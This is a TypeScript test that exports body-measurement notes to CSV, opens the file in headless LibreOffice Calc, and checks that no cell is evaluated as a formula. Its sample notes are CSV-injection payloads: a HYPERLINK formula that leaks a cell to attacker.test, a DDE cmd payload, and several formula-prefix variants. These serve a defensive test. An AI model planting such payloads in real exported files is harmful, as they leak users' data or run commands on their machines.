import { execFileSync, spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { pathToFileURL } from 'node:url';

import { parse } from 'csv-parse/sync';

import type { MeasurementEntry } from '@/domain';

import { measurementsCsv } from './csvText';

// The file opened the way a user's spreadsheet opens it: LibreOffice Calc, headless, with
// formula evaluation on. `npm test` finds or installs it and says why when it cannot.
function findSoffice(): string | null {
  if (process.env.ZV30_SPREADSHEET_UNAVAILABLE) return null;
  if (process.env.SOFFICE_PATH) return process.env.SOFFICE_PATH;
  const found = spawnSync('sh', ['-c', 'command -v soffice'], { encoding: 'utf8' });
  return found.status === 0 ? found.stdout.trim() : null;
}
const soffice = findSoffice();
const describeWithSpreadsheet = soffice ? describe : describe.skip;

// Field separator, text delimiter, UTF-8, from line 1, standard cell formats, en-US, quoted
// fields not forced to text, special numbers detected, …, and (13th) formulas evaluated.
const CSV_IMPORT =
  'Text - txt - csv (StarCalc):44,34,76,1,,1033,false,true,false,false,false,-1,true';

type Cell = { formula: string | null; text: string };

const XML_ENTITIES: Record<string, string> = {
  amp: '&',
  lt: '<',
  gt: '>',
  quot: '"',
  apos: "'",
};

function paragraphText(xml: string): string {
  return xml
    .replace(/<text:s(?: text:c="(\d+)")?\/>/g, (_m, n?: string) => ' '.repeat(Number(n ?? 1)))
    .replace(/<text:tab\/>/g, '\t')
    .replace(/<text:line-break\/>/g, '\n')
    .replace(/<[^>]+>/g, '')
    .replace(/&(amp|lt|gt|quot|apos);/g, (_m, name: string) => XML_ENTITIES[name]!)
    .replace(/&#(x?[0-9a-f]+);/gi, (_m, code: string) =>
      String.fromCodePoint(code.startsWith('x') ? parseInt(code.slice(1), 16) : Number(code)),
    );
}

/** The first sheet of a flat ODS file: each cell's formula (if any) and its text. */
function readSheet(fods: string): Cell[][] {
  const table = /<table:table [\s\S]*?<\/table:table>/.exec(fods)![0];
  return [...table.matchAll(/<table:table-row[^>]*>([\s\S]*?)<\/table:table-row>/g)].map(
    ([, row]) => {
      const cells: Cell[] = [];
      const cellPattern = /<table:table-cell([^>]*?)(?:\/>|>([\s\S]*?)<\/table:table-cell>)/g;
      for (const [, attributes = '', body = ''] of row!.matchAll(cellPattern)) {
        const repeated = Number(/table:number-columns-repeated="(\d+)"/.exec(attributes)?.[1] ?? 1);
        const formula = /table:formula="([^"]*)"/.exec(attributes)?.[1] ?? null;
        const text = [...body.matchAll(/<text:p>([\s\S]*?)<\/text:p>|<text:p\/>/g)]
          .map(([, p = '']) => paragraphText(p))
          .join('\n');
        for (let i = 0; i < Math.min(repeated, 16); i += 1) cells.push({ formula, text });
      }
      return cells;
    },
  );
}

const entry = (date: string, note?: string, bodyFatPct?: number): MeasurementEntry => ({
  date,
  weightKg: 78.5,
  waistCm: 86,
  ...(bodyFatPct === undefined ? {} : { bodyFatPct }),
  ...(note === undefined ? {} : { note }),
});

const NOTES = [
  '=HYPERLINK("http://attacker.test/?leak="&A1,"Click")',
  '=1+1',
  '@SUM(B2:B9)',
  '+1+2',
  '-2+3',
  '\t=1+1',
  '\r=1+1',
  "=cmd|' /C calc'!A0",
  'after a trip, tired',
  'said "hi"',
  '  calm ',
  'тест 日本語 🙂',
  'a=1+1',
  "'quoted",
];

describeWithSpreadsheet('the measurements CSV in LibreOffice Calc', () => {
  let dir: string;
  beforeAll(() => {
    dir = mkdtempSync(path.join(os.tmpdir(), 'zv30-calc-'));
  });
  afterAll(() => rmSync(dir, { recursive: true, force: true }));

  it('opens with no formula in any cell and every cell as the CSV reader reads it', () => {
    const list = NOTES.map((note, i) =>
      entry(`2024-03-${String(i + 1).padStart(2, '0')}`, note, i % 2 ? 18.25 : undefined),
    );
    const text = measurementsCsv(list);
    const csv = path.join(dir, 'zelvora-measurements.csv');
    writeFileSync(csv, text, 'utf8');
    execFileSync(
      soffice!,
      [
        `-env:UserInstallation=${pathToFileURL(path.join(dir, 'profile')).href}`,
        '--headless',
        `--infilter=${CSV_IMPORT}`,
        '--convert-to',
        'fods',
        '--outdir',
        dir,
        csv,
      ],
      { stdio: 'pipe', timeout: 120_000 },
    );
    const sheet = readSheet(readFileSync(path.join(dir, 'zelvora-measurements.fods'), 'utf8'));
    // Calc keeps a carriage return inside a cell as a line break, as it does a line feed.
    const rows = (parse(Buffer.from(text, 'utf8')) as string[][]).map((row) =>
      row.map((field) => field.replace(/\r\n?/g, '\n')),
    );

    expect(sheet.filter((row) => row.some((cell) => cell.text !== ''))).toHaveLength(rows.length);
    const formulas = sheet.flat().filter((cell) => cell.formula !== null);
    expect(formulas).toEqual([]);
    // The note column, as Calc shows it: the apostrophe stays visible on exactly the notes that
    // would have run.
    expect(sheet.slice(1).map((row) => row[4]?.text)).toEqual(rows.slice(1).map((row) => row[4]));
    for (const [r, row] of rows.entries()) {
      expect(sheet[r]!.slice(0, row.length).map((cell) => cell.text)).toEqual(row);
    }
  });
});
